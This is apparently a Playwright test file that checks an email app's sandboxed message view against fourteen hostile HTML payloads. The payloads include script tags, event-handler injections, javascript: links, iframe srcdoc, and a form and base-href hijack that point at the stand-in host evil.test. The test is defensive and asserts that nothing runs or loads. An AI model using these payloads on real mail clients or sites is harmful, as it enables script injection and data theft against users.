import { expect, test, type Frame } from '@playwright/test';
import { harness, uniqueName, visiblePage } from './helpers';
import {
  deliver,
  fireInMessage,
  openInbox,
  openMessage,
  recordLaunches,
  openReadingApp,
  mailboxViaApi,
} from './mail_helpers';

// Every payload, if it ran, reports through `parent.__hostileRan` (a binding into the test) or pulls
// from evil.test, which the test watches; the app's own origin is filled in per run.
const hostile = (appOrigin: string) => [
  {
    name: 'a script tag',
    html: `<script>parent.__hostileRan('script:' + parent.localStorage.length)</script>`,
  },
  {
    name: 'an image error handler',
    html: `<img src="nothing.png" onerror="parent.__hostileRan('onerror')">`,
  },
  { name: 'a body load handler', html: `<body onload="parent.__hostileRan('body-onload')"><p>hi</p></body>` },
  {
    name: 'a javascript: link',
    html: `<a id="go" href="javascript:parent.__hostileRan('js-link')">press</a>`,
    press: '#go',
  },
  {
    name: 'a meta refresh',
    html: `<meta http-equiv="refresh" content="0;url=https://evil.test/refresh"><p>wait</p>`,
  },
  {
    name: 'a form',
    html: `<form action="https://evil.test/steal" method="post"><input name="q" value="secret"><button id="go">Send</button></form>`,
    press: '#go',
  },
  {
    name: 'an SVG with a script',
    html: `<svg><script>parent.__hostileRan('svg-script')</script><circle r="5"/></svg>`,
  },
  {
    name: 'an SVG load handler',
    html: `<svg onload="parent.__hostileRan('svg-onload')"><circle r="5"/></svg>`,
  },
  {
    name: 'an iframe',
    html:
      `<iframe src="javascript:parent.parent.__hostileRan('iframe-src')"></iframe>` +
      `<iframe srcdoc="<script>parent.parent.__hostileRan('iframe-srcdoc')</script>"></iframe>`,
  },
  {
    name: 'an object and an embed',
    html: `<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/y.swf">`,
  },
  {
    name: 'a base address',
    html: `<base href="https://evil.test/"><a id="go" href="steal">relative</a>`,
    press: '#go',
  },
  {
    name: 'a style that imports',
    html: `<style>@import url("https://evil.test/x.css");</style><p>styled</p>`,
  },
  { name: 'a link into the app', html: `<a id="go" href="${appOrigin}/home">open the app</a>`, press: '#go' },
  { name: 'a relative link into the app', html: `<a id="go" href="/settings">settings</a>`, press: '#go' },
];

test('hostile messages run nothing, load nothing from elsewhere and move neither the app nor the frame', async ({
  page,
}) => {
  // Fourteen messages opened one after another take most of a minute on a busy machine.
  test.slow();
  const ran: string[] = [];
  await page.exposeBinding('__hostileRan', (_source, label: string) => {
    ran.push(label);
  });
  const evilRequests: string[] = [];
  await page.route('https://evil.test/**', async (route) => {
    evilRequests.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'text/html', body: '<p>evil</p>' });
  });
  const launches = await recordLaunches(page);

  await openReadingApp(page);
  const appOrigin = new URL(harness().shared.appUrl).origin;
  const address = await mailboxViaApi(page, 'target');

  // The watch itself works: a frame that may run scripts does reach the binding.
  await page.evaluate(() => {
    const control = document.createElement('iframe');
    control.setAttribute('sandbox', 'allow-scripts allow-same-origin');
    control.srcdoc = "<script>parent.__hostileRan('control')</script>";
    document.body.append(control);
  });
  await expect.poll(() => ran).toEqual(['control']);
  ran.length = 0;
  await page.evaluate(() => document.querySelector('body > iframe')?.remove());

  await openInbox(page);
  const cases = hostile(appOrigin);
  const tag = uniqueName('');
  for (const [index, message] of cases.entries()) {
    await deliver({ to: address, subject: `Hostile ${index} ${tag}`, html: message.html, text: 'fallback' });
  }

  for (const [index, message] of cases.entries()) {
    await test.step(message.name, async () => {
      const screen = await openMessage(page, `Hostile ${index} ${tag}`);
      const frameUrls: string[] = [];
      const onNavigate = (frame: Frame) => {
        if (frame !== page.mainFrame()) frameUrls.push(frame.url());
      };
      page.on('framenavigated', onNavigate);
      if (message.press) {
        // Pressed from the app's side: the frame itself can run nothing, not even the test's helpers.
        const { found } = await fireInMessage(page, message.press, 'click');
        expect(found).toBe(message.name !== 'a form');
      }
      // Long enough for a refresh of 0 s, a load handler or a slow image error to have fired.
      await page.waitForTimeout(700);
      page.off('framenavigated', onNavigate);

      expect(ran).toEqual([]);
      expect(evilRequests).toEqual([]);
      // The message's own document is a file the app made, under the app's origin.
      expect(frameUrls.filter((url) => !url.startsWith(`blob:${appOrigin}/`))).toEqual([]);
      expect(await launches()).toEqual([]);
      await expect(page).toHaveURL(/\/viewEmail$/);
      await expect(screen.locator('iframe.email-web-view')).toHaveAttribute('sandbox', 'allow-same-origin');
      await visiblePage(page).getByRole('button', { name: 'Back' }).click();
      await expect(page).toHaveURL(/\/home$/);
    });
  }
});
